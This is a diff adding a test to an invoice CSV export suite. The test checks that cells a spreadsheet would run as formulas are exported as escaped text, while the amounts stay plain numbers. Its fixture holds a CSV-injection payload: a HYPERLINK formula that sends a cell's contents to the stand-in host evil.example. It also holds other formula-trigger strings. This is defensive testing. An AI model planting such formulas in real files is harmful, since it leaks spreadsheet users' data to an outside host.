@@ -180,6 +180,53 @@ describeService('invoice CSV export', (svc) => {
     for (const r of records) assert.match(r['Recorded On'], /^\d{4}-\d{2}-\d{2}$/);
   });
 
+  it('writes text a spreadsheet would run as a formula as text, keeps the figures numbers and the stored data as typed', async () => {
+    const account = await svc.registerCompany({ company_name: 'Formula Works' });
+    const hyperlink = '=HYPERLINK("http://evil.example/?d="&A1,"Click for details")';
+    const id = await addInvoice(svc, account, { to_company_name: hyperlink, invoice_amount: '1000', invoice_date: '2025-04-01' });
+    // Typed into other text fields (a tab and a carriage return written into the row itself, as a
+    // form would not carry them first).
+    const typed = {
+      person_name: '+91 98111 11111',
+      mobile: '-1+1',
+      city: '@SUM(A1:A9)',
+      products: '\t=1+1',
+      address: '\r=2+2',
+      email: 'a=b@example.com',
+    };
+    await svc.db.updateTable('invoices').set(typed).where('id', '=', Number(id)).execute();
+
+    const file = await download(svc, 'export_invoices_csv', exportForm('', '', ''), account.token);
+    assert.equal(file.http, 200);
+    assert.ok(file.text.includes(`,"'=HYPERLINK(""http://evil.example/?d=""&A1,""Click for details"")",`), file.text);
+    const [row]: Record<string, string>[] = parse(file.text, { bom: true, columns: true });
+    assert.deepEqual(
+      {
+        Party: row.Party,
+        'Contact Person': row['Contact Person'],
+        Mobile: row.Mobile,
+        City: row.City,
+        Products: row.Products,
+        Address: row.Address,
+        Email: row.Email,
+      },
+      {
+        Party: `'${hyperlink}`,
+        'Contact Person': `'${typed.person_name}`,
+        Mobile: `'${typed.mobile}`,
+        City: `'${typed.city}`,
+        Products: `'${typed.products}`,
+        Address: `'${typed.address}`,
+        Email: typed.email,
+      },
+    );
+    assert.deepEqual([row['Invoice No'], row['Invoice Amount'], row['Received Amount'], row['Pending Amount']], [id, '1000', '0', '1000']);
+    assert.ok(file.text.includes(`${id},2025-04-01,`) && file.text.includes(',1000,0,1000,'), 'the figures go out as bare numbers');
+
+    const stored = await svc.call('get_invoice_basic_detail', { invoice_id: id }, account.token);
+    assert.equal((stored.reply.data as { to_company_name: string }).to_company_name, hyperlink, 'stored as typed');
+  });
+
   it('answers a file of the header alone when nothing matches, and every company’s rows to the operator', async () => {
     const none = await download(svc, 'export_invoices_csv', exportForm(String(small.id), '2030-01-01', '2030-12-31'), small.token);
     assert.equal(none.text, `\uFEFF${HEADER}`);
